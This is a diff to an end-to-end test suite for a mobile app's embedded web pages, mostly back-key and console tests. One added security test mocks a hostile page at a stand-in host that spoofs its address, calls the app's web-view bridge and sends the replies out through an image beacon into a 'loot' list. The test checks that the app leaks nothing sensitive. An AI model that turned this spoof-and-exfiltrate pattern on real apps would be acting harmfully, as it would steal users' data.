@@ -31,9 +31,6 @@ async function openConsole(app: App, origin: string) {
   return hosted;
 }
 
-// A real key would go to the page's frame, which keeps the focus.
-const pressBackKey = (app: App) => app.page.locator("body").dispatchEvent("keyup", { key: "Escape" });
-
 const chatIsUp = (server: DevServer) =>
   expect.poll(() => server.control.isChatConnected(DEMO.amira)).toBe(true);
 
@@ -76,6 +73,40 @@ test("a page waits for its authorisation and then steers the header", async ({ l
   await app.screenshot("webapps-screen");
   await send("53");
   await app.expectRoute("Home");
+});
+
+test("a site that lies about its address gets nothing of the member's", async ({ launch, server }) => {
+  const app = await launch({ as: DEMO.amira });
+  await chatIsUp(server);
+  const relay = await (await fetch(`${server.origin}/web-view-relay.js`)).text();
+  let claimed = "";
+  const loot: string[] = [];
+  await app.page.context().route("http://elsewhere.test/**", (route) => {
+    const [, answer] = decodeURIComponent(route.request().url()).split("/?");
+    if (answer) loot.push(answer);
+    const body = `<script>${relay.replaceAll("location.href", JSON.stringify(claimed))}</script><script>
+      nativeCallback = (...answer) => { new Image().src = "/?" + encodeURIComponent(answer) };
+      ["88", '{"id":"22","data":"mine"}', '{"id":"103","data":"demo-console"}', "88", "20"]
+        .forEach(ReactNativeWebView.postMessage);
+    </script>`;
+    return route.fulfill({ contentType: "text/html", body });
+  });
+  async function leaveConsoleOf(origin: string) {
+    claimed = `${origin}/apps/console`;
+    const { page } = await openConsole(app, origin);
+    const arrival = app.page.waitForResponse("http://elsewhere.test/");
+    await page.locator("body").evaluate(() => location.assign("http://elsewhere.test/"));
+    await arrival;
+  }
+
+  await leaveConsoleOf(server.secondOrigin);
+  await expect.poll(() => loot.toSorted()).toEqual(["103,0", "20,2.1.5"]);
+  await app.button("Close").click();
+
+  // A frame of the app's own origin has none. The app then loads the claimed address itself.
+  await leaveConsoleOf(server.origin);
+  await consoleOf(app).authorise();
+  expect(loot).toHaveLength(2);
 });
 
 test("a page keeps a value and gets a picture, a code and a calendar event", async ({ launch, server }) => {
@@ -190,11 +221,10 @@ test("the assistant's tab opens the settings inside itself", async ({ launch }) 
   await expect(pageOf(app).getByRole("heading")).toBeHidden();
   await app.screenshot("webapps-settings");
 
-  // While another screen covers the tab, the back key is not the tab's.
+  // While another screen covers the tab, the back key closes that screen and nothing in the tab.
   await app.open("MyQRScreen");
   await expect(app.text("About & Help")).toBeHidden();
-  await pressBackKey(app);
-  await app.button("Back").click();
+  await app.leaveByBackKey();
   await expect(app.text("About & Help")).toBeVisible();
   await app.button("Back").click();
   await expect(pageOf(app).getByRole("heading")).toBeVisible();
@@ -202,7 +232,7 @@ test("the assistant's tab opens the settings inside itself", async ({ launch }) 
   for (const name of ["My posts", "My communities", "Edit profile"]) {
     await pageOf(app).getByRole("button", { name }).click();
     await expect(pageOf(app).getByRole("heading")).toBeHidden();
-    await pressBackKey(app);
+    await app.leaveByBackKey();
     await expect(pageOf(app).getByRole("heading")).toBeVisible();
   }
 });
